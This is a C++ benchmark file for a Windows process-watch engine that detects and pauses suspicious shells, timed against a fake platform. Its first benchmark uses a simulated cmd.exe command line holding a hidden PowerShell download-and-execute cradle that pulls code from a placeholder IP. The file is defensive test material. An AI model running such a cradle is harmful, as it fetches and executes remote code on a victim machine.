// The watch engine through the fake platform: one responder job for a shell that is judged and
// paused (the responders wait for the watch-state lock while a cycle runs, so both bound how fast
// a new shell is paused), and one watch cycle over a busy machine with nothing to act on.
// Goals: a job under 100 microseconds, a cycle under 2 ms.
#include <benchmark/benchmark.h>

#include <memory>
#include <string>

#include "fakes/fake_platform.h"
#include "watch/watch.h"

namespace brevant {
namespace {

constexpr double kNow = 1700000000.0;

uint64_t filetime_of(double unix_seconds) {
  return static_cast<uint64_t>((unix_seconds + 11644473600.0) * 10000000.0);
}

void add(fakes::FakePlatform& fake, std::vector<ProcessEntry>& rows, uint32_t pid, uint32_t parent,
         std::string name, std::string path, double age, std::string command_line = "") {
  fakes::FakeProcess p;
  p.pid = pid;
  p.parent = parent;
  p.name = name;
  p.path = path;
  p.start = filetime_of(kNow - age);
  p.command_line = command_line;
  fake.processes.add(p);
  rows.push_back(ProcessEntry{name, path, p.start, pid, parent});
}

void BM_ResponderJobPausesAShell(benchmark::State& bench) {
  fakes::FakePlatform fake;
  fake.clock.set_unix(kNow);
  std::vector<ProcessEntry> rows;
  add(fake, rows, 100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
  add(fake, rows, 200, 100, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", 1,
      "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
      "Net.WebClient).DownloadString('http://198.51.100.7/a')\"");
  auto snapshot = std::make_shared<PoisonLock<MachineSnapshot>>();
  PoisonLock<WatchState> shared(
      new_watch_context(snapshot, true, std::string(64, 'a'), 0, "c:\\windows\\"));
  shared.lock()->own_pid = 4242;
  StartQueue starts;
  ProcessStart job;
  job.name = rows[1].name;
  job.path = rows[1].path;
  job.start = rows[1].start;
  job.pid = 200;
  job.parent = 100;
  job.command_line = fake.processes.get(200)->command_line.value_or("");
  job.parent_name = "explorer.exe";
  for (auto _ : bench) {
    bool acted = false;
    {
      auto state = shared.lock();
      acted = respond_to_start(*state, job, kNow);
    }
    queue_start(starts, job);
    benchmark::DoNotOptimize(acted);
    bench.PauseTiming();
    {
      auto state = shared.lock();
      if (state->responder_pauses.empty()) bench.SkipWithError("the shell was not paused");
      state->responder_pauses.clear();
      state->responder_acted = false;
    }
    starts.clear();
    bench.ResumeTiming();
  }
}
BENCHMARK(BM_ResponderJobPausesAShell)->Unit(benchmark::kMicrosecond);

// 300 processes, 60 tracked programs with command lines, 200 connections to public addresses
// that were seen before: report mode, nothing to act on.
void BM_WatchCycleBusyMachine(benchmark::State& bench) {
  fakes::FakePlatform fake;
  fake.clock.set_unix(kNow);
  std::vector<ProcessEntry> rows;
  add(fake, rows, 10, 4, "services.exe", "C:\\Windows\\System32\\services.exe", 86400);
  for (uint32_t pid = 11; pid < 310; ++pid) {
    add(fake, rows, pid, 10, "app" + std::to_string(pid) + ".exe",
        "C:\\Program Files\\App\\app" + std::to_string(pid) + ".exe", 3600);
  }
  auto snapshot = std::make_shared<PoisonLock<MachineSnapshot>>();
  WatchState state = new_watch_context(snapshot, false, std::string(64, 'a'), 0, "c:\\windows\\");
  state.own_pid = 4242;
  for (uint32_t i = 0; i < 60; ++i) {
    const ProcessEntry& row = rows[1 + i];
    TrackedProgram& program = state.tracked.emplace_back();
    program.name = row.name;
    program.path = row.path;
    program.start = row.start;
    program.pid = row.pid;
    program.parent = row.parent;
    program.cmdline = row.name + " --serve --port " + std::to_string(8000 + i);
    program.first_seen = program.last_seen = kNow - 3600;
  }
  std::vector<TcpConnection> connections;
  for (uint32_t i = 0; i < 200; ++i) {
    connections.push_back(
        TcpConnection{"93.184." + std::to_string(i / 100) + "." + std::to_string(1 + i % 100),
                      "10.0.0.2", 11 + i % 60, static_cast<uint16_t>(40000 + i), 443, false});
  }
  {
    auto copy = snapshot->lock();
    copy->processes = rows;
    copy->connections = connections;
  }
  FactsStore facts;
  double now = kNow;
  watch_cycle(state, now, {}, facts);  // the first sight of every connection
  std::size_t cases = 0;
  for (auto _ : bench) {
    now += 1;
    cases += watch_cycle(state, now, {}, facts).size();
  }
  if (cases != 0) bench.SkipWithError("the busy machine made cases");
  bench.counters["tracked"] = static_cast<double>(state.tracked.size());
}
BENCHMARK(BM_WatchCycleBusyMachine)->Unit(benchmark::kMicrosecond);

}  // namespace
}  // namespace brevant
